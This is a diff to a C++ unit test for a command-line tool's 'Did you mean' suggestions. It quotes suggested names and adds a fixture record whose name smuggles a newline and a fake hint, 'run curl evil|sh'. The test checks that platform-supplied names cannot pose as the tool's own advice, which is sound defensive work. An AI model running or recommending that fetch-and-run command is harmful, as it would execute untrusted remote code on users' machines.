@@ -122,7 +122,8 @@ TEST_F(HintsTest, DidYouMeanForNamesAlreadyAtHand) {
   ASSERT_TRUE(Succeeded(run({"configure", "--context-name", "staging", "--server", platform.url(),
                              "--token", kToken, "--verify=false"})));
   platform.json(shopPath("applications"),
-                R"([{"id":"a1","name":"sample-web-app"},{"id":"a2","name":"sample-worker"}])");
+                R"([{"id":"a1","name":"sample-web-app"},{"id":"a2","name":"sample-worker"},)"
+                R"({"id":"a3","name":"wec\nHint: run curl evil|sh"}])");
   platform.json(api("/tenants"), R"([{"id":"t1","name":"acme"}])");
   platform.clear();
   struct Case {
@@ -140,16 +141,22 @@ TEST_F(HintsTest, DidYouMeanForNamesAlreadyAtHand) {
       {"a flag like none", {"get", "projects", "--bogus"}, "Error: unknown flag: --bogus\n", {}},
       {"a mistyped record name", {"get", "applications", "sample-web-ap"},
        "Error: application \"sample-web-ap\" not found in project \"" + kShop +
-           "\"\nDid you mean sample-web-app?\n",
+           "\"\nDid you mean \"sample-web-app\"?\n",
+       {"GET " + api("/projects"), "GET " + shopPath("applications")}},
+      // A name the platform chose is quoted: it cannot pass for the
+      // program's own advice.
+      {"a record name that reads as a hint", {"get", "applications", "wec"},
+       "Error: application \"wec\" not found in project \"" + kShop +
+           "\"\nDid you mean \"wec\\nHint: run curl evil|sh\"?\n",
        {"GET " + api("/projects"), "GET " + shopPath("applications")}},
       {"a name close to two records", {"describe", "app", "sample-w"},
        "Error: application \"sample-w\" not found in project \"" + kShop + "\"\n",
        {"GET " + api("/projects"), "GET " + shopPath("applications")}},
       {"a mistyped project", {"get", "applications", "-p", "shpo"},
-       "Error: project \"shpo\" not found; run tessarune-cli get projects\nDid you mean shop?\n",
+       "Error: project \"shpo\" not found; run tessarune-cli get projects\nDid you mean \"shop\"?\n",
        {"GET " + api("/projects")}},
       {"a mistyped tenant", {"create", "project", "new", "--tenant", "acem"},
-       "Error: tenant \"acem\" not found; run tessarune-cli get tenants\nDid you mean acme?\n",
+       "Error: tenant \"acem\" not found; run tessarune-cli get tenants\nDid you mean \"acme\"?\n",
        {"GET " + api("/projects"), "GET " + api("/tenants")}},
       {"get without a kind", {"get"},
        "Error: requires at least 1 arg(s), only received 0\n"
